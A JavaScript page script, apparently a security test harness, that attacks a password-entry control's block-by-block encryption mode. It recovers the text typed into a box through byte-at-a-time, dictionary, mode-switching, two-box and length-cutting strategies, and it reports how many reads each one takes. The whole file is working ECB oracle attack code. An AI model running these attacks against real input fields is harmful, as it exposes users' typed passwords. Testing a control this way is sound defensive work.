// A hostile page script: it tries to recover the text typed into box "a"
// through the documented interface only (cm5ts, CryptoMode, MaxLength,
// PasswordMode, TextData). Mode 6 encrypts cm5ts + "password" + text block
// by block under one key, so two equal cipher blocks mean two equal plain
// blocks; every strategy below turns that into guesses. attack(name)
// answers "recovered=<text>;reads=<TextData reads>" and leaves the box's
// settings as it found them.

var kPrintable = (function () {
  var s = '';
  for (var c = 32; c < 127; c++) s += String.fromCharCode(c);
  return s;
})();
var kDigits = '0123456789';
var kReads = 0;

function repeat(s, n) {
  var out = '';
  for (var i = 0; i < n; i++) out += s;
  return out;
}

function read(box) {
  kReads++;
  return box.TextData;
}

// The cipher blocks of a TextData, 16 hex digits each; [] for "".
function blocks(text) {
  if (!text) return [];
  var body = text.substring(text.lastIndexOf('_') + 1);
  var out = [];
  for (var i = 0; i + 16 <= body.length; i += 16) out.push(body.substr(i, 16));
  return out;
}

// Stamp length that puts byte j of "password"+text last in a block.
function padFor(j) {
  var p = (7 - (j % 8) + 8) % 8;
  return p === 0 ? 8 : p;
}

// One read per guess: a stamp of pad characters leaves one unknown byte at
// the end of a block; stamps of the 7 known bytes and a candidate are tried
// until one encrypts to the same block. opts.pad: pad character;
// opts.between(box): called before every read; opts.dict: the box whose
// reads make the guesses; opts.odd: what follows each stamp.
function byteAtATime(box, opts) {
  var known = '';
  var dict = opts.dict || box;
  var odd = opts.odd || '';
  for (var i = 0; i < 64; i++) {
    var j = 8 + i;
    var pad = repeat(opts.pad, padFor(j));
    opts.between(box);
    box.cm5ts = pad + odd;
    var b = Math.floor((pad.length + j) / 8);
    var target = blocks(read(box))[b];
    if (!target) break;
    var pre = (pad + 'password' + known).substr(8 * b, 7);
    var found = null;
    for (var k = 0; k < opts.alphabet.length && found === null; k++) {
      opts.between(dict);
      dict.cm5ts = pre + opts.alphabet.charAt(k) + odd;
      if (blocks(read(dict))[0] === target) found = opts.alphabet.charAt(k);
    }
    if (found === null) break;
    known += found;
  }
  return known;
}

// All candidates packed as blocks of one long stamp, the pad after them:
// one read per recovered character.
function packed(box, alphabet, pad) {
  var known = '';
  for (var i = 0; i < 64; i++) {
    var j = 8 + i;
    var p = repeat(pad, padFor(j));
    var b = Math.floor((p.length + j) / 8);
    var pre = (p + 'password' + known).substr(8 * b, 7);
    var dict = '';
    for (var k = 0; k < alphabet.length; k++) dict += pre + alphabet.charAt(k);
    box.cm5ts = dict + p;
    var got = blocks(read(box));
    var target = got[alphabet.length + b];
    var found = null;
    for (k = 0; k < alphabet.length && target && found === null; k++) {
      if (got[k] === target) found = alphabet.charAt(k);
    }
    if (found === null) break;
    known += found;
  }
  return known;
}

// Within the digit rule: 64-digit stamps of eight 8-digit guesses, the
// text's first 8 bytes aligned to a block of their own, a new stamp per
// read, through a dictionary of 8-digit guesses.
var kDigitGuesses = [];
(function () {
  var common = ['12345678', '87654321', '00000000', '11111111', '12121212', '19700101',
                '20000101', '99999999'];
  for (var i = 0; i < common.length; i++) kDigitGuesses.push(common[i]);
  var seed = 8675309;
  while (kDigitGuesses.length < 56) {
    seed = (seed * 1103515245 + 12345) % 2147483648;
    kDigitGuesses.push(String(10000000 + seed % 90000000));
  }
  // Late in the list: beyond what one text allows, found only by many reads.
  kDigitGuesses.push('27182818', '31415926', '14142135', '16180339', '57721566',
                     '12481632', '24681012', '10203040');
})();

function digitBlocks(box) {
  for (var r = 0; r < kDigitGuesses.length; r += 8) {
    box.cm5ts = kDigitGuesses.slice(r, r + 8).join('');
    var got = blocks(read(box));
    // 64 digits, "password", then the text's first block.
    if (got.length > 9) {
      for (var k = 0; k < 8; k++) {
        if (got[k] === got[9]) return kDigitGuesses[r + k];
      }
    }
  }
  return '';
}

var kStrategies = {
  // the simplest: one read per guess, printable characters
  bytewise: function (box) {
    return byteAtATime(box, {pad: 'A', alphabet: kPrintable, between: function () {}});
  },
  // the same with digit pads, so that the pad stamps themselves are taken
  bytewise_digit_pad: function (box) {
    return byteAtATime(box, {pad: '0', alphabet: kPrintable, between: function () {}});
  },
  packed: function (box) {
    return packed(box, kPrintable, 'A');
  },
  digit_dictionary: function (box) {
    return digitBlocks(box);
  },
  // mode 4 reads between the mode 6 ones
  switch_modes: function (box) {
    return byteAtATime(box, {pad: '0', alphabet: kPrintable, between: function (b) {
      b.CryptoMode = 4;
      read(b);
      b.CryptoMode = 6;
    }});
  },
  // hide and show the characters between reads
  password_mode: function (box) {
    return byteAtATime(box, {pad: '0', alphabet: kPrintable, between: function (b) {
      b.PasswordMode = !b.PasswordMode;
    }});
  },
  // the guesses read from box "b", the target from box "a"
  two_boxes: function (box) {
    var other = document.getElementById('b');
    other.CryptoMode = 6;
    var got = byteAtATime(box, {pad: '0', alphabet: kPrintable, dict: other,
                                between: function () {}});
    other.CryptoMode = 4;
    return got + digitBlocksAcross(box, other);
  },
  // NUL and other bytes after the stamp, and digits of other scripts
  odd_bytes: function (box) {
    return byteAtATime(box, {pad: '0', alphabet: kPrintable, odd: '\u0000x',
                             between: function () {}}) +
           byteAtATime(box, {pad: '\u0660', alphabet: kPrintable, between: function () {}});
  },
  // MaxLength cuts the text between reads: a new text each time
  cut: function (box) {
    var best = '';
    read(box);
    var start = box.MaxLength;
    for (var m = 40; m >= 6; m--) {
      box.MaxLength = m;
      var got = packed(box, kPrintable, '0') || digitBlocks(box);
      if (got.length > best.length) best = got;
    }
    box.MaxLength = start;
    return best;
  }
};

// Guesses made through box "b" against the first block of box "a".
function digitBlocksAcross(box, other) {
  box.cm5ts = '00000000';
  var target = blocks(read(box))[2];
  other.CryptoMode = 6;
  for (var r = 0; r < kDigitGuesses.length && target; r += 8) {
    other.cm5ts = kDigitGuesses.slice(r, r + 8).join('');
    var got = blocks(read(other));
    for (var k = 0; k < 8 && k < got.length; k++) {
      if (got[k] === target) return kDigitGuesses[r + k];
    }
  }
  other.CryptoMode = 4;
  return '';
}

function attack(name) {
  var box = document.getElementById('a');
  var mode = box.CryptoMode;
  var shown = box.PasswordMode;
  kReads = 0;
  box.CryptoMode = 6;
  var got = kStrategies[name](box);
  box.CryptoMode = mode;
  box.PasswordMode = shown;
  return 'recovered=' + got + ';reads=' + kReads;
}
